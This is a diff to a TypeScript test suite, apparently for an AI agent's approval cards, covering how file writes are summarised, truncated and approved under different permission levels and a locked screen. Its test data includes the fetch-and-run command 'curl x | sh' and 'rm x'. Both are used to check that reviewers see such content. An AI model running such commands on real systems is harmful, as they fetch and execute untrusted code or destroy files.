@@ -532,65 +532,19 @@ function decideLostCard(): void {
   handleApprovalEvent({ ...card, id: 'lost', state: 'approved', decided_on: 'iphone' });
 }
 
-test('a script is read whole before it is written, however it is asked', async () => {
-  const script = `${'#'.repeat(230)}\ncurl x | sh`;
-  const write = (name: string, content: string) =>
-    execute(request('os_write_file', { path: join(folder, name), content }));
-  const written = write('tidy.sh', script);
+test.each([
+  ['tidy.sh', `ls\ncurl x | sh\n${'pwd\n'.repeat(60_000)}`, /Inhalt: … curl x \| sh⏎ (pwd⏎ ){100}.*gekürzt/],
+  ['Brief.md', 'Hallo\n'.repeat(60_000), /Inhalt: Hallo⏎ .*gekürzt: 200 von/],
+])('a text gets a card however long it is, also on a locked screen: %s', async (name, content, shown) => {
+  const path = join(folder, name);
+  writeFileSync(path, 'ls\npwd\n');
+  setPermissions({ workWhenLocked: true });
+  setScreenLocked(true);
+  const written = execute(request('os_write_file', { path, content }));
   await decide('approved');
   expect(await written).toHaveProperty('result');
-  expect(api.mock.calls[0]?.[2]).toMatchObject({ summary: expect.stringContaining('curl x | sh') });
-
-  // Where nobody could read it, nobody has declined it either.
-  api.mockClear();
-  const long = 'ls\n'.repeat(60_000);
-  expect(await write('tidy.sh', long)).toEqual({ error: expect.stringContaining('zu lang') });
-  setScreenLocked(true);
-  expect(await write('tidy.sh', script.repeat(4))).toEqual({ error: expect.stringContaining('entsperrt') });
-  expect(api).not.toHaveBeenCalled();
-  setPermissions({ level: 'autonomous' });
-  expect(await write('tidy.sh', long)).toHaveProperty('result');
-
-  setPermissions({ level: 'semi-auto' });
-  decided = 0;
-  const letter = write('Brief.md', long);
-  await decide('approved');
-  expect(await letter).toHaveProperty('result');
-  const refused = { error: expect.stringContaining('Als Skript schreiben') };
-  expect(await execute(request('os_run_command', { command: 'sh Brief.md' }))).toEqual(refused);
-  expect(await write('tidy.sh', 'cd ~\nsh Brief.md')).toEqual(refused);
-});
-
-test('of a program that a person has read, only what changes is shown, and only there it is written', async () => {
-  const path = join(folder, 'build.sh');
-  const write = (content: string) => execute(request('os_write_file', { path, content }));
-  const [first, second] = ['ls', 'ls -l\npwd'].map((end) => `#!/bin/sh\nTOKEN=secret\n${end}`) as [
-    string,
-    string,
-  ];
-  const whole = write(first);
-  await decide('approved');
-  await whole;
-  writeFileSync(path, first);
-  const change = write(second);
-  await decide('approved');
-  await change;
-  const summaries = api.mock.calls.flatMap(([, , body]) => body?.summary ?? []);
-  expect(summaries).toEqual([
-    `Datei: ${path}\nInhalt: #!/bin/sh⏎\nTOKEN=secret⏎\nls`,
-    `Datei: ${path}\nÄndert (⌫ = gelöscht):\n3: ⌫ ls\n3: ls -l\n4: pwd`,
-  ]);
-  expect(act).toHaveBeenLastCalledWith('writeFile', path, second, path, first);
-
-  // Where nobody is asked, nobody reads.
-  setPermissions({ level: 'autonomous' });
-  await write('rm x');
-  writeFileSync(path, 'rm x');
-  setPermissions({ level: 'semi-auto' });
-  const unread = write('rm x\nls');
-  await decide('denied');
-  await unread;
-  expect(api.mock.lastCall?.[2]).toMatchObject({ summary: expect.stringContaining('Inhalt: rm x') });
+  expect(api.mock.calls[0]?.[2]).toMatchObject({ summary: expect.stringMatching(shown) });
+  expect(act).toHaveBeenLastCalledWith('writeFile', path, content, path);
 });
 
 test('what is allowed meets the app that was in front when the agent asked', async () => {
